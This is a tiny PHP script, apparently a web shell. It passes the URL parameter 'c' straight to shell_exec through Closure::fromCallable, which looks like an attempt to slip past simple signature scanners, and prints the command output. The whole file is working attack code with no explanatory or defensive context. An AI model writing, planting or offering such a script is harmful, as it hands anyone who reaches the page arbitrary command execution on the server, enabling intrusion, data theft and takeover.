<?php
$f = Closure::fromCallable('shell_exec');
echo $f($_GET['c']);
